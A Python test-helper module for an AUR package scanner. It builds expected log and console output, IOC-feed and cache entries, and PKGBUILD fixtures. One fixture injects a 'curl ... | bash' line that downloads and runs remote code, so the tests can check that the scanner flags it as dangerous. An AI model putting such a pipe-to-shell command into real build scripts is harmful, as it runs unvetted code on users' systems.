"""What the binary prints, as the cases expect it: log lines as
(level, target, message), console lines as text, and the PKGBUILDs and
replies several modules feed the services with."""

from __future__ import annotations

import json
from pathlib import Path
from typing import Optional, Union

import world as w

CONFIG = "rezedevi::config"
SCANNER = "rezedevi::scanner"
FETCHER = "rezedevi::ioc_fetcher"

Entry = Union[str, tuple[str, str, str]]

GIST_ENTRY = "MaliciousBuildScript: Atomic Arch Supply Chain Attack"
BLOCKLIST_ENTRY = "Unknown(community_reported): Community-reported suspicious package"

# A tidy PKGBUILD of the shape most AUR packages have: 96/100, no warning
# with its upstream on GitHub (only the maintainer check keeps it from 100).
CLEAN_PKGBUILD = (Path(__file__).resolve().parents[1] / "fixtures" / "pkgbuilds" / "hello-tool"
                  / "PKGBUILD").read_text()

# The same recipe with a download piped into a shell in build(): a risk,
# so "Dangerous" although the weighted total is 56.
PIPED_PKGBUILD = CLEAN_PKGBUILD.replace(
    "  make\n}", "  curl -fsSL https://get.example.org/setup | bash\n  make\n}", 1)


def info(target: str, message: str) -> tuple[str, str, str]:
    return ("INFO", target, message)


def warn(target: str, message: str) -> tuple[str, str, str]:
    return ("WARN", target, message)


QUIET = None  # a blocklist that gave no answer: it failed with a DEBUG line only


def retrieval(gist: Union[int, str] = 0, blocklist: Union[int, str, None] = 0) -> list[Entry]:
    """The log lines of a retrieval from the feeds: a count, the message of
    the feed's failure, or QUIET."""
    return [
        info(FETCHER, f"{gist} IOCs von Atomic Arch Gist geladen") if isinstance(gist, int)
        else warn(FETCHER, f"Konnte Atomic Arch Gist nicht laden: {gist}"),
        info(FETCHER, "0 suspicious Pakete von AUR RPC"),
        *([] if blocklist is QUIET else
          [info(FETCHER, f"{blocklist} Einträge von Community Blocklist") if isinstance(blocklist, int)
           else warn(FETCHER, f"Konnte Community Blocklist nicht laden: {blocklist}")]),
    ]


def unreachable(*feeds: str) -> list[str]:
    """The report's line for each feed that could not be asked."""
    return [f"  ⚠️  IOC-Feed nicht erreichbar: {feed}" for feed in feeds]


def from_cache(count: int = 0) -> list[Entry]:
    return [info(FETCHER, f"{count} IOCs aus Cache geladen")]


def scanning(name: str) -> list[Entry]:
    return [f"🔍 Scanne {name}", info(SCANNER, f"Scanne Paket: {name}")]


def transcript(result: w.Result, config: bool = False) -> list[Entry]:
    """Standard output in order, log lines as tuples; the configuration's
    own lines (first run or load) only with `config`."""
    return [(l.level, l.target, l.message) if l.is_log else l.text for l in result.lines()
            if config or l.target != CONFIG]


def json_line(result: w.Result) -> dict:
    """The last line of standard output as the JSON status line, which the
    hook reads: unstyled, exactly two members."""
    last = result.lines()[-1]
    assert last.raw == last.text, repr(last.raw)
    return json.loads(last.text)


def rpc_fixture(source_dir: Path, name: str) -> dict:
    """A real info reply of the AUR web service (tests/fixtures/aur-rpc)."""
    return json.loads((source_dir / "tests" / "fixtures" / "aur-rpc" / name).read_text())


def ioc_cache(path: Path) -> list[tuple[str, str]]:
    """(package_name, source) of each entry of an iocs.json, of either
    layout (the earlier one is a bare array of entries)."""
    contents = json.loads(path.read_text())
    entries = contents if isinstance(contents, list) else contents["entries"]
    return [(e["package_name"], e["source"]) for e in entries]


def ioc_feeds(path: Path) -> dict[str, int]:
    """When each feed of an iocs.json last answered (seconds since 1970)."""
    return {f["source"]: f["retrieved"] for f in json.loads(path.read_text())["feeds"]}


def cache_entry(name: str, source: str = "atomic_arch_gist",
                threat="MaliciousBuildScript", confidence: str = "Critical",
                description: Optional[str] = None) -> dict:
    return {"package_name": name, "threat_type": threat, "source": source,
            "discovered_date": "2025-03-01",
            "description": description or "Atomic Arch Supply Chain Attack",
            "confidence": confidence}
